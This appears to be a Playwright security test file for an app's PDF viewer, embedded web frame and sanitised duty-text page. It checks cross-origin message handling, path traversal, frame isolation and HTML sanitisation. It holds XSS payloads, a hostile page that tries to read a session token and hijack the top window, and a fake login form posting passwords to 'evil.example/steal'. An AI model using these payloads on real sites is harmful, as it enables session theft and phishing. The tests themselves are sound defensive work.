// The shared web pages in a real browser against the sandbox: the PDF viewer with the document
// viewer's stand-in and its download message (also posted from another origin and from another
// window, which must be ignored), the web page, and the duty text with script-bearing markup.
import { test, expect, type SandboxControl } from './support/sandbox'
import type { Frame, Locator, Page } from '@playwright/test'
import { storeSession } from './support/session'
import { VIEWER_DOWNLOAD_TEST_ID } from '../sandbox/areas/shared'

const PDF_VIEW = 'pages/official/pdfView'
const WEB = 'pages/web/web'
const DUTY = 'pages/web/responsibility'
const VIEWER_PATH = '/viewer/pdf'

interface UiCall {
  kind: string
  text: string
}

class SharedPage {
  constructor(readonly page: Page) {}

  get top(): Locator {
    return this.page.locator('.page-frame[data-top="true"]')
  }

  get title(): Locator {
    return this.top.locator('.page-title-bar__title')
  }

  get webView(): Locator {
    return this.top.getByTestId('web-view')
  }

  /** Opens the route as the first page; values are percent-encoded as the app encodes them ("+" is no space). */
  async open(route: string, query: Record<string, string>): Promise<void> {
    const text = Object.entries(query)
      .map(([k, v]) => `${k}=${encodeURIComponent(v)}`)
      .join('&')
    await this.page.goto(`/${route}?${text}`)
    await expect(this.top).toHaveAttribute('data-route', route)
  }

  /** The frame of the embedded web view, once it has loaded what it was given. */
  async viewFrame(): Promise<Frame> {
    const handle = await this.webView.elementHandle()
    const frame = await handle?.contentFrame()
    if (!frame) throw new Error('the web view has no frame')
    return frame
  }

  /** Sends the web view's frame elsewhere, as a link inside the loaded page would. */
  async navigateView(address: string): Promise<void> {
    await this.webView.evaluate((frame: HTMLIFrameElement, a) => (frame.src = a), address)
    await expect.poll(async () => (await this.viewFrame()).url()).toBe(address)
  }

  uiCalls(): Promise<UiCall[]> {
    return this.page.evaluate(() => [...((window.__qelvantoTest?.ui as UiCall[] | undefined) ?? [])])
  }

  toast(text: string): Locator {
    return this.page.locator('.van-toast').getByText(text, { exact: true })
  }
}

interface StoredFile {
  id: string
  folderUrl: string
}

async function storeFile(sandbox: SandboxControl, fileName: string, content: string): Promise<StoredFile> {
  return sandbox.control<StoredFile>('files', {
    fileName,
    contentBase64: Buffer.from(content).toString('base64'),
    fileType: '3',
  })
}

test.describe('pdf viewer', () => {
  test('opens the viewer with the file name as title and saves the file the viewer hands over', async ({
    page,
    sandbox,
  }) => {
    const session = await storeSession(page, sandbox)
    const { id: fileId } = await storeFile(sandbox, '报告.pdf', '%PDF-1.4 demo')
    const app = new SharedPage(page)
    await app.open(PDF_VIEW, { fileId, showDownload: '1', fileName: '报告.pdf' })

    await expect(app.title).toHaveText('报告.pdf')
    await expect(app.webView).toHaveAttribute(
      'src',
      `${sandbox.url}${VIEWER_PATH}/#/pdf?fileId=${fileId}&showDownload=1&token=${session.token}&fileType=`,
    )
    const viewer = page.frameLocator('[data-testid="web-view"]')
    await expect(viewer.getByTestId('viewer-file-name')).toHaveText('报告.pdf')

    const download = page.waitForEvent('download')
    await viewer.getByTestId(VIEWER_DOWNLOAD_TEST_ID).click()
    await expect(app.toast('下载成功')).toBeVisible()
    expect((await download).suggestedFilename()).toBe('报告.pdf')
    expect(await app.uiCalls()).toContainEqual(
      expect.objectContaining({ kind: 'loading', text: '文件下载中...' }),
    )
  })

  test('saves under the base name when the query names a folder', async ({ page, sandbox }) => {
    await storeSession(page, sandbox)
    const { id: fileId } = await storeFile(sandbox, 'plan.pdf', '%PDF-1.4 plan')
    const app = new SharedPage(page)
    await app.open(PDF_VIEW, { fileId, showDownload: '1', fileName: '../../config/计划.pdf' })

    const viewer = page.frameLocator('[data-testid="web-view"]')
    await expect(viewer.getByTestId('viewer-file-name')).toHaveText('plan.pdf')
    const download = page.waitForEvent('download')
    await viewer.getByTestId(VIEWER_DOWNLOAD_TEST_ID).click()
    expect((await download).suggestedFilename()).toBe('计划.pdf')
  })

  test('ignores the download message posted from another origin or another window', async ({
    page,
    sandbox,
  }) => {
    const session = await storeSession(page, sandbox)
    const file = await storeFile(sandbox, '报告.pdf', '%PDF-1.4 demo')
    const app = new SharedPage(page)
    await app.open(PDF_VIEW, { fileId: file.id, showDownload: '1', fileName: '报告.pdf' })
    const viewer = page.frameLocator('[data-testid="web-view"]')
    await expect(viewer.getByTestId('viewer-file-name')).toHaveText('报告.pdf')

    // A record that would start a working download if the page took it.
    const record = [
      { action: 'downloadFile', data: { downloadUrl: `${sandbox.url}/files/${file.folderUrl}` } },
    ]
    // The same frame, navigated to the viewer under another origin (the same sandbox as "localhost").
    const fragment = `/#/pdf?fileId=${file.id}&showDownload=1&token=${session.token}&fileType=`
    const foreign = `${sandbox.url.replace('127.0.0.1', 'localhost')}${VIEWER_PATH}${fragment}`
    await app.navigateView(foreign)
    await expect(viewer.getByTestId('viewer-file-name')).toHaveText('报告.pdf')
    await (await app.viewFrame()).evaluate((r) => parent.postMessage(r, '*'), record)
    // The viewer's origin, but posted by the app's own window rather than by the viewer's frame.
    await page.evaluate((r) => window.postMessage(r, '*'), record)

    // Back to the viewer: its own download is the first and only one the page starts. Messages
    // to one window arrive in order, so the foreign ones have been handled by then.
    await app.navigateView(`${sandbox.url}${VIEWER_PATH}${fragment}`)
    await expect(viewer.getByTestId('viewer-file-name')).toHaveText('报告.pdf')
    const download = page.waitForEvent('download')
    await viewer.getByTestId(VIEWER_DOWNLOAD_TEST_ID).click()
    await download
    await expect(app.toast('下载成功')).toBeVisible()
    const loadings = (await app.uiCalls()).filter((c) => c.kind === 'loading')
    expect(loadings).toEqual([expect.objectContaining({ text: '文件下载中...' })])
  })
})

test('the viewer frame cannot replace the app', async ({ page, sandbox }) => {
  await storeSession(page, sandbox)
  const { id: fileId } = await storeFile(sandbox, '报告.pdf', '%PDF-1.4 demo')
  const app = new SharedPage(page)
  await app.open(PDF_VIEW, { fileId, showDownload: '1', fileName: '报告.pdf' })
  const viewer = page.frameLocator('[data-testid="web-view"]')
  await expect(viewer.getByTestId('viewer-file-name')).toHaveText('报告.pdf')

  const tried = await (
    await app.viewFrame()
  ).evaluate(() => {
    try {
      top!.location.href = '/pages/login/login?look-alike=1'
      return 'navigated'
    } catch {
      return 'refused'
    }
  })
  expect(tried).toBe('refused')
  await expect(app.top).toHaveAttribute('data-route', PDF_VIEW)
  expect(new URL(page.url()).pathname).toBe(`/${PDF_VIEW}`)
})

test.describe('web page', () => {
  // The frame runs a page of the app's origin under an opaque origin, so its title stays unread.
  test('loads the decoded address with its own parameters and escapes', async ({ page, sandbox }) => {
    await storeSession(page, sandbox)
    // decoded once only: the address's own escaped "&" stays escaped
    const address = `${sandbox.url}/files/document/agreement/agreement.html?from=app&lang=zh&q=a%26b`
    const app = new SharedPage(page)
    await app.open(WEB, { urlInfo: encodeURIComponent(address) })
    await expect(app.webView).toHaveAttribute('src', address)
    await expect(page.frameLocator('[data-testid="web-view"]').getByText('用户协议').first()).toBeVisible()
  })

  test('loads nothing for a script address', async ({ page, sandbox }) => {
    await storeSession(page, sandbox)
    const app = new SharedPage(page)
    await app.open(WEB, { urlInfo: encodeURIComponent('javascript:window.__ran=1//http') })
    await expect(app.webView).toHaveCount(0)
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
  })
})

test.describe('web page frame', () => {
  /** A page that tries what a hostile upload would: read the session, replace the app. */
  const HOSTILE_PAGE = `<!doctype html><meta charset="utf-8"><script>
    const seen = {}
    try { seen.own = localStorage.getItem('token') } catch { seen.own = 'refused' }
    try { seen.app = parent.localStorage.getItem('token') } catch { seen.app = 'refused' }
    try { top.location.href = '/pages/login/login?look-alike=1' } catch { seen.top = 'refused' }
    parent.postMessage({ hostile: seen }, '*')
  </script>`

  for (const [where, host] of [
    ["the app's own origin", '127.0.0.1'],
    ['another origin', 'localhost'],
  ] as const) {
    test(`a page of ${where} opened in the web page frame cannot read the app's storage nor replace the app`, async ({
      page,
      sandbox,
    }) => {
      const session = await storeSession(page, sandbox)
      await page.route('**/hostile/upload.html', (route) =>
        route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }),
      )
      await page.addInitScript(() => {
        if (window.top !== window) return
        addEventListener('message', (e: MessageEvent) => {
          const data = e.data as { hostile?: unknown } | null
          if (data && typeof data === 'object' && 'hostile' in data)
            (window as unknown as { __hostile?: unknown }).__hostile = data.hostile
        })
      })
      const app = new SharedPage(page)
      const address = `${sandbox.url.replace('127.0.0.1', host)}/hostile/upload.html`
      await app.open(WEB, { urlInfo: encodeURIComponent(address) })

      const seen = await expect
        .poll(() => page.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile))
        .toBeTruthy()
        .then(() =>
          page.evaluate(() => (window as unknown as { __hostile: Record<string, unknown> }).__hostile),
        )
      expect(seen.app).toBe('refused')
      expect(seen.own).not.toBe(JSON.stringify(session.token))
      expect([null, 'refused']).toContain(seen.own)
      // The app stays where it was, with its session.
      expect(new URL(page.url()).pathname).toBe(`/${WEB}`)
      await expect(app.top).toHaveAttribute('data-route', WEB)
      expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(session.token))
    })
  }
})

test.describe('duty text', () => {
  test('shows the title and the sanitised content, and runs nothing of script-bearing markup', async ({
    page,
    sandbox,
  }) => {
    await storeSession(page, sandbox)
    const content =
      '<html><head><title>财务部</title></head><body><p>负责全公司的预算。</p>' +
      '<img src="x" onerror="window.__ran=1"><script>window.__ran=2</script>' +
      '<a href="javascript:window.__ran=3" data-testid="bad-link">详情</a>' +
      '<svg><animate onbegin="window.__ran=4" attributeName="x" dur="1s"></animate></svg></body></html>'
    const app = new SharedPage(page)
    await app.open(DUTY, { resp: JSON.stringify({ title: '财务部职责', content }) })

    await expect(app.title).toHaveText('财务部')
    await expect(app.top.getByTestId('duty-title')).toHaveText('财务部职责')
    const shown = app.top.getByTestId('duty-content')
    await expect(shown.locator('p')).toHaveText('负责全公司的预算。')
    // The broken picture has fired its error by the time it is complete.
    await expect.poll(() => shown.locator('img').evaluate((img: HTMLImageElement) => img.complete)).toBe(true)
    await shown.getByText('详情').click()
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
    await expect(shown.locator('script')).toHaveCount(0)
    await expect(shown.locator('[onerror], [onbegin]')).toHaveCount(0)
    await expect(shown.locator('a')).not.toHaveAttribute('href', /javascript:/)
  })

  test('shows no form, input or style of the server text, so nothing asks for a password or covers the page', async ({
    page,
    sandbox,
  }) => {
    await storeSession(page, sandbox)
    const content =
      '<style>.page-title-bar{display:none}</style><p>职责说明</p>' +
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>' +
      '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>登录</button></form>'
    const app = new SharedPage(page)
    await app.open(DUTY, { resp: JSON.stringify({ title: '职责', content }) })
    const shown = app.top.getByTestId('duty-content')
    await expect(shown.locator('p')).toHaveText('职责说明')
    await expect(shown.locator('form, input, button, style, [style]')).toHaveCount(0)
    await expect(app.title).toBeVisible()
  })

  test('stays empty for a resp that is not JSON', async ({ page, sandbox }) => {
    await storeSession(page, sandbox)
    const app = new SharedPage(page)
    await app.open(DUTY, { resp: '{not json' })
    await expect(app.title).toHaveText('职责')
    await expect(app.top.getByTestId('duty-title')).toHaveText('')
    await expect(app.top.getByTestId('duty-content')).toBeEmpty()
  })
})
